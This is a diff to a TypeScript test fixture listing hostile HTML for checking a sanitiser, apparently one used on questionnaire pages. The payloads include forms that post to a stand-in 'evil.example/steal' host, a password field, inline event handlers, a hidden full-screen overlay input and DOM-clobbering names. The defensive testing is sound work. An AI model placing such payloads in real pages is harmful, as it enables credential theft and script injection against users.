@@ -5,16 +5,22 @@ export const RAN_GLOBAL = 'hostileRan'
 
 const run = (name: string) => `window.${RAN_GLOBAL}.push('${name}')`
 
-/** Outside markup that tries to do more than format text, with what the sanitised result must show. */
-export interface HostileMarkup {
-  name: string
-  markup: string
+/** What a sanitised result must show. */
+export interface MarkupExpectations {
   /** Elements the result must not hold. */
   removes?: string
   /** Elements the result must hold: the formatting that survives. */
   keeps?: string[]
   /** Text the resulting markup must not contain anywhere. */
   leaves?: RegExp
+}
+
+/** Outside markup that tries to do more than format text, with what the sanitised result must show. */
+export interface HostileMarkup extends MarkupExpectations {
+  name: string
+  markup: string
+  /** What a questionnaire's result must show instead, where it keeps controls that formatting drops. */
+  questionnaire?: MarkupExpectations
 }
 
 /** Payloads that break the nesting of what follows them come last, so one page keeps the others whole. */
@@ -97,6 +103,9 @@ export const HOSTILE_MARKUP: readonly HostileMarkup[] = [
       '<button formaction="https://evil.example/">提交</button></form>' +
       '<map name="m"><area href="https://evil.example/" shape="default"></map>',
     removes: 'iframe, object, embed, base, meta, form, input, button, map, area',
+    questionnaire: {
+      removes: 'iframe, object, embed, base, meta, form, [name="TrsPassword"], button, map, area',
+    },
   },
   {
     name: 'formatting attributes',
@@ -116,6 +125,59 @@ export const HOSTILE_MARKUP: readonly HostileMarkup[] = [
       `${OUTSIDE_ADDRESS}="https://forged.example/">文字</span>`,
     removes: `[data-action], [aria-hidden], [id], [name], [class], [${OUTSIDE_ADDRESS}*="forged"]`,
     keeps: ['span'],
+    questionnaire: {
+      removes: `[data-action], [aria-hidden], [id="loginButton"], :not(input)[name], [class], [${OUTSIDE_ADDRESS}*="forged"]`,
+      keeps: ['span'],
+    },
+  },
+  {
+    name: 'form submission',
+    markup:
+      '<form action="https://evil.example/steal" method="post" name="form1">' +
+      '<input type="radio" name="choo.1" value="1A" form="loginForm" formaction="https://evil.example/">甲' +
+      '<button formaction="https://evil.example/">提交</button><button type="submit">提交</button>' +
+      '<input type="submit" value="提交"><input type="image" src="https://evil.example/x.png">' +
+      '<input type="reset"><input type="button" value="按"><input type="file"><input type="radio " value="text">' +
+      '<input type="password" name="TrsPassword"><input name="UserId"></form>',
+    removes: 'form, button, input, [action], [form], [formaction], [src]',
+    questionnaire: {
+      removes:
+        'form, button, input:not([type]), [type="submit"], [type="image"], [type="reset"], [type="button"], ' +
+        '[type="file"], [type="radio "], [type="password"], [action], [method], [form], [formaction], [src]',
+      keeps: ['input[type="radio"][name="choo.1"][value="1A"]'],
+    },
+  },
+  {
+    name: 'control handlers and focus',
+    markup:
+      `<input type="radio" name="choo.1" value="1B" onchange="${run('onchange')}" onclick="${run('radio click')}">` +
+      `<label for="choo1C" onclick="${run('label click')}">乙</label>` +
+      `<input type="checkbox" name="choo.2" value="2A" autofocus onfocus="${run('autofocus')}">` +
+      '<input type="checkbox" name="choo.2" value="2B" tabindex="1" required ' +
+      'style="position:fixed;top:0;left:0;width:100%;height:100%;opacity:0">',
+    removes: 'input, label, [onchange], [onclick], [onfocus], [autofocus], [tabindex], [required], [style]',
+    questionnaire: {
+      removes: '[onchange], [onclick], [onfocus], [autofocus], [tabindex], [required], [style]',
+      keeps: ['input[type="radio"][value="1B"]', 'label[for]', 'input[type="checkbox"][value="2A"]'],
+    },
+  },
+  {
+    name: 'named-property clobbering',
+    markup:
+      '<input type="radio" name="attributes" value="A"><input type="checkbox" name="getElementById">' +
+      '<img name="getElementById" src="x"><input type="hidden" name="submit" value="1">' +
+      '<input type="radio" name="$error" value="1"><input type="radio" name="__proto__" value="1">' +
+      '<input type="hidden" id="content" name="elements"><label id="pageTitle" for="backButton">标题</label>' +
+      '<span id="gs_scope">范围</span>',
+    removes:
+      'img, input, label, [name="attributes"], [name="getElementById"], [name="submit"], [name^="$"], ' +
+      '[name="__proto__"], [name="elements"], [id="content"], [id="pageTitle"], [id="gs_scope"], [for="backButton"]',
+    questionnaire: {
+      removes:
+        'img, [name="attributes"], [name="getElementById"], [name="submit"], [name^="$"], [name="__proto__"], ' +
+        '[name="elements"], [id="content"], [id="pageTitle"], [id="gs_scope"], [for="backButton"]',
+      keeps: ['input[type="radio"][value="A"]:not([name])', 'label[for]'],
+    },
   },
   {
     name: 'mutation strings',
